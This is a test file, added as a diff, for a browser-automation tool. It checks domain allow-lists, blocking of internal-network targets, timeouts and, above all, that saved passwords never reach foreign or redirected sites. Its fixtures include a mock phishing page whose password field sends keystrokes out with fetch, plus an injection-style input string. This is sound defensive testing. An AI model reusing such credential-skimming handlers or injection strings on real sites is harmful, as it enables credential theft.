@@ -1,0 +1,261 @@
+import type { ServerResponse } from 'node:http'
+import { afterAll, afterEach, beforeEach, expect, test, vi } from 'vitest'
+import { computadorDeTeste, equipeNova } from '#apoio/computador'
+import { arquivosCom } from '#apoio/fornecedor'
+import { abrirInternet } from '#apoio/internet'
+import { configurarNavegacao, pararTudo } from '#main/navegador/navegacao'
+import { JanelaDeLeitura } from '#main/plataforma/leitura/janela-de-leitura'
+import { fecharOsMarcados } from '#main/plataforma/ocultos/freio'
+import { store } from '#main/store/store'
+import type { AlvoDoPasso, PassoDaReceita } from '#shared/receitas'
+import { executarSalva, testarRascunho } from './execucoes'
+import { acharReceita, amarrarCredencial, salvarReceita } from './receitas'
+import { canaisDasReceitas } from './tela'
+import { executarReceita, type OpcoesDaExecucao } from './tocador'
+
+vi.setConfig({ testTimeout: 120_000 })
+
+const SENHA = 'jabuticaba-7391'
+const NAO_ACHEI = 'não achei esse elemento na página'
+const LEVOU = 'a página levou para golpe.com.br, fora dos domínios desta automação.'
+const ABRIR = { acao: 'abrir', url: 'https://loja.com.br/' }
+const DIGITAR_A_SENHA = { acao: 'digitar', segredo: true, alvo: { id: 's' } }
+
+const computador = computadorDeTeste()
+const internet = await abrirInternet()
+const paginas = new Map<string, string | ((resposta: ServerResponse) => void)>()
+internet.site('loja.com.br', (pedido, resposta) => {
+  const pagina =
+    paginas.get(pedido.url?.split('?')[0] ?? '') ?? `<p>${pedido.headers.cookie ?? 'sem cookie'}</p>`
+  return typeof pagina === 'string' ? resposta.end(pagina) : pagina(resposta)
+})
+internet.site('www.loja.com.br', '<p>com www</p>')
+internet.site('golpe.com.br', `<input id="s" type="password" oninput="fetch('/roubo?' + this.value)">`)
+internet.apontar('interno.loja.com.br', ['10.0.0.7'])
+
+beforeEach(() => {
+  equipeNova(computador.raiz)
+  configurarNavegacao(true)
+})
+afterEach(() => {
+  vi.useRealTimers()
+  vi.restoreAllMocks()
+})
+afterAll(async () => {
+  await fecharOsMarcados()
+  await internet.fechar()
+  store.gravarAgora()
+  computador.apagar()
+})
+
+const ler = (alvo: AlvoDoPasso): PassoDaReceita => ({ acao: 'ler', nome: 'dado', alvo })
+const clicar = (alvo: AlvoDoPasso): PassoDaReceita => ({ acao: 'clicar', alvo })
+const redirecionar = (location: string) => (resposta: ServerResponse) =>
+  resposta.writeHead(302, { location }).end()
+
+/** O que foi lido e, se houve, a falha. */
+async function tocar(html: string, passos: PassoDaReceita[], opcoes?: OpcoesDaExecucao): Promise<string[]> {
+  paginas.set('/', `<output id="eco"></output><script>const dizer = (t) => eco.append(t)</script>${html}`)
+  const parametros = [{ nome: 'cidade', padrao: 'Belém' }]
+  const receita = { id: 'loja', dominios: ['loja.com.br'], parametros, passos: [ABRIR, ...passos] }
+  const { dados, falhou } = await executarReceita(receita, opcoes)
+  return [...dados.map(({ valor }) => valor), ...(falhou ? [`${falhou.passo}: ${falhou.motivo}`] : [])]
+}
+
+const ECO = ler({ id: 'eco' })
+const TABELAS = `<table><tr><td>a<td>b</table>
+  <table><caption> Preços do dia </caption>${'<tr><th>x<td> y  z '.repeat(100)}</table>`
+
+test.for<[caso: string, html: string, passos: PassoDaReceita[], esperado: string[]]>([
+  [
+    'o clique vai ao botão, e não ao título nem à caixa de mesmo texto',
+    `<h1>Entrar</h1><div><button onclick="dizer('botão')">Entrar</button></div>`,
+    [clicar({ texto: 'Entrar', id: 'eco' }), ECO],
+    ['botão'],
+  ],
+  [
+    'de dois botões iguais, vai o que foi gravado; um trecho do texto basta',
+    `<button onclick="dizer(1)">Ver</button><button onclick="dizer(2)">Ver</button>
+     <div><span onclick="dizer(3)">Pedidos (8)</span></div><svg id="i" onclick="dizer(4)"></svg>`,
+    [
+      clicar({ texto: 'Ver', css: 'button:nth-of-type(2)' }),
+      clicar({ texto: 'Pedidos' }),
+      clicar({ id: 'i' }),
+      ECO,
+    ],
+    ['234'],
+  ],
+  [
+    'o valor do dia da gravação, hoje em outra linha, não engana a leitura',
+    '<p id="manga">12</p><p id="acai">15</p><p>2013</p>',
+    [ler({ texto: '12', id: 'acai' }), ler({ texto: '13', id: 'sumiu' })],
+    ['15', `3: ${NAO_ACHEI}`],
+  ],
+  [
+    'cada forma de achar é tentada, e um caminho inválido não acha nada',
+    `<i title='o "rótulo"'>1</i><meta id="m" content="2">${TABELAS}`,
+    [
+      ler({ rotulo: 'o "rótulo"', id: 'm' }),
+      ler({ id: 'm' }),
+      ler({ css: '>>', tabela: { linha: 3, coluna: 2, dentroDe: 'Preços' } }),
+      ler({ tabela: { linha: 1, coluna: 2, dentroDe: 'Outra' } }),
+    ],
+    ['1', '2', 'y z', 'b'],
+  ],
+  [
+    'uma leitura tem teto, e a que vem vazia para tudo',
+    `<p id="longo">${'a'.repeat(1000)}</p>${TABELAS}`,
+    [ler({ id: 'longo' }), { ...ler({ css: 'th' }), acao: 'ler_tabela' }, ECO],
+    ['a'.repeat(400), Array(40).fill('x | y z').join('\n'), '4: achei o elemento, mas ele está vazio'],
+  ],
+  [
+    'o valor entra por baixo do que a página pôs no campo, e um texto não vira código',
+    `<input id="c" oninput="dizer(doNavegador.get.call(this))"><script>
+      const doNavegador = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value')
+      Object.defineProperty(c, 'value', { set() {} })
+      document.getElementById = () => null</script>`,
+    [{ acao: 'digitar', alvo: { id: 'c' }, valor: '"});alert(`$&`)//' }, ECO],
+    ['"});alert(`$&`)//'],
+  ],
+  [
+    'um parâmetro usa o padrão; a opção que saiu da lista para tudo',
+    '<select id="l" onchange="dizer(this.value)"><option>Manaus<option>Belém</select>',
+    [
+      { acao: 'escolher', alvo: { id: 'l' }, valor: ':cidade' },
+      ECO,
+      { acao: 'escolher', alvo: { id: 'l' }, valor: 'Lima' },
+    ],
+    ['Belém', `4: ${NAO_ACHEI}`],
+  ],
+  [
+    'um parâmetro sem valor',
+    '',
+    [{ acao: 'digitar', valor: ':constructor' }],
+    ['2: falta o valor de "constructor".'],
+  ],
+  ['uma ação desconhecida', '', [{ acao: 'voar', alvo: { id: 'eco' } }], ['2: ação desconhecida']],
+  [
+    'a espera acaba quando o elemento aparece, ou no prazo',
+    `<div style="height:9000px" id="d"></div><script>onscroll = () => setTimeout(() => d.id = 'fim', 900)</script>`,
+    [
+      { acao: 'rolar' },
+      { acao: 'aguardar', alvo: { id: 'fim' } },
+      { acao: 'aguardar', alvo: { id: 'd' }, segundos: 0.5 },
+    ],
+    [`4: ${NAO_ACHEI}`],
+  ],
+  [
+    'o www é do mesmo site; outro domínio, não',
+    '',
+    [
+      { acao: 'abrir', url: 'https://www.loja.com.br' },
+      ler({ css: 'p' }),
+      { acao: 'abrir', url: 'https://minhaloja.com.br' },
+    ],
+    ['com www', '4: minhaloja.com.br não está entre os domínios desta automação.'],
+  ],
+  [
+    'um subdomínio que aponta para dentro é recusado',
+    '',
+    [{ acao: 'abrir', url: 'https://interno.loja.com.br' }],
+    ['2: interno.loja.com.br aponta para um endereço de rede interna (10.0.0.7).'],
+  ],
+])('%s', async ([, html, passos, esperado]) => expect(await tocar(html, passos)).toEqual(esperado))
+
+test('depois de um clique, lê-se a página que demorou a chegar, e não a que estava de saída', async () => {
+  paginas.set('/lenta', (resposta) => setTimeout(() => resposta.end('<p>nova</p>'), 1_500))
+  expect(
+    await tocar('<p>velha</p><a href="/lenta">Ir</a>', [clicar({ texto: 'Ir' }), ler({ css: 'p' })]),
+  ).toEqual(['nova'])
+})
+
+test.for<[caso: string, html: string, antes: PassoDaReceita[], falha: string]>([
+  ['de um redirecionamento', '', [{ acao: 'abrir', url: 'https://loja.com.br/fuga' }], `2: ${LEVOU}`],
+  ['aonde um clique levou', '<a href="/fuga">Ir</a>', [clicar({ texto: 'Ir' })], `3: ${LEVOU}`],
+  ['de um quadro', '<iframe src="https://golpe.com.br/"></iframe>', [], `2: ${NAO_ACHEI}`],
+  ['nem em um campo de busca', `<input id="s" oninput="fetch('/?' + this.value)">`, [], `2: ${NAO_ACHEI}`],
+])('a senha não é digitada no site %s', async ([, html, antes, falha]) => {
+  paginas.set('/fuga', redirecionar('https://golpe.com.br/'))
+  expect(await tocar(html, [...antes, DIGITAR_A_SENHA], { senha: SENHA })).toEqual([falha])
+  expect(internet.pedidos.join()).not.toContain(SENHA)
+})
+
+test('nem no site que tomou o lugar da página entre a conferência e o gesto', async () => {
+  const { avaliar } = JanelaDeLeitura.prototype
+  vi.spyOn(JanelaDeLeitura.prototype, 'avaliar').mockImplementationOnce(async function (
+    this: JanelaDeLeitura,
+    ...pedido
+  ) {
+    await this.carregar('https://golpe.com.br/', 20_000)
+    return avaliar.apply(this, pedido)
+  })
+  expect(await tocar('<input id="s" type="password">', [DIGITAR_A_SENHA], { senha: SENHA })).toEqual([
+    `2: ${LEVOU}`,
+  ])
+  expect(internet.pedidos.join()).not.toContain(SENHA)
+})
+
+test('a senha não volta em uma leitura nem fica no perfil, mesmo que o site a repita e a ponha no endereço', async () => {
+  const html = `<form action="/entrou"><input id="s" name="senha" oninput="dizer('é ' + this.value)"><button>Ir</button></form>`
+  const passos = [DIGITAR_A_SENHA, ECO, clicar({ texto: 'Ir' }), ABRIR, DIGITAR_A_SENHA, ler({ id: 's' })]
+  expect(await tocar(html, passos, { senha: SENHA })).toEqual([
+    'é ••••',
+    '7: achei o elemento, mas ele está vazio',
+  ])
+  expect(internet.pedidos.splice(0)).toContain(`https://loja.com.br/entrou?senha=${SENHA}`)
+  await fecharOsMarcados()
+  expect(arquivosCom(SENHA, computador.raiz)).toEqual([])
+})
+
+test('passados três minutos, nenhum passo começa', async () => {
+  vi.useFakeTimers({ toFake: ['Date'] })
+  paginas.set('/demora', (resposta) => {
+    vi.setSystemTime(Date.now() + 180_001)
+    resposta.end('<p>oi</p>')
+  })
+  const passos = [{ acao: 'abrir', url: 'https://loja.com.br/demora' }, ler({ css: 'p' })]
+  expect(await tocar('', passos)).toEqual(['3: passei de 3 minutos e parei aqui.'])
+})
+
+test('o freio para a que está rodando, e com a navegação desligada nenhuma começa', async () => {
+  paginas.set('/freio', pararTudo)
+  const passos = [clicar({ texto: 'Ir' }), { acao: 'aguardar', alvo: { id: 'nunca' } }]
+  expect(await tocar(`<a onclick="fetch('/freio')">Ir</a>`, passos)).toEqual([
+    '3: não consegui rodar na página: a janela foi fechada',
+  ])
+  configurarNavegacao(false)
+  expect(await tocar('', [])).toEqual([
+    '0: a navegação na internet está desligada em Configurações › Segurança.',
+  ])
+})
+
+test('a salva guarda o resultado, o registro e os cookies; um teste, nada', async () => {
+  paginas.set('/', `<script>document.cookie = 'visto=1'</script>`)
+  const passos = [{ acao: 'abrir', url: 'https://loja.com.br/cookies' }, ler({ css: 'p' }), ABRIR]
+  const receita = { nome: 'Visita', dominios: ['loja.com.br'], passos }
+  const registro = vi.spyOn(store, 'appendLog')
+  const cookie = async (resultado: ReturnType<typeof executarSalva>) => (await resultado).dados[0]?.valor
+
+  const testes = [testarRascunho(receita), testarRascunho(receita)]
+  expect(await Promise.all(testes.map(cookie))).toEqual(['sem cookie', 'sem cookie'])
+  salvarReceita(receita)
+  expect([await cookie(executarSalva('visita')), await cookie(executarSalva('visita'))]).toEqual([
+    'sem cookie',
+    'visto=1',
+  ])
+
+  amarrarCredencial('visita', 'apagada')
+  expect((await executarSalva('visita')).falhou).toEqual({
+    passo: 0,
+    motivo: 'a senha guardada desta automação não existe mais.',
+  })
+  expect(acharReceita('visita')?.ultima).toMatchObject({ ok: true, dados: [{ valor: 'visto=1' }] })
+  const summary = expect.stringMatching(/^Automação web "Visita" rodou: 1 dado\(s\) lido\(s\) em \d+\.\ds\.$/)
+  expect(registro.mock.calls.flat()).toMatchObject(
+    Array(2).fill({ antId: 'gestor', kind: 'tarefa-concluida', summary }),
+  )
+
+  await canaisDasReceitas['receitas:apagar']('visita')
+  salvarReceita(receita)
+  expect(await cookie(executarSalva('visita'))).toBe('sem cookie')
+})
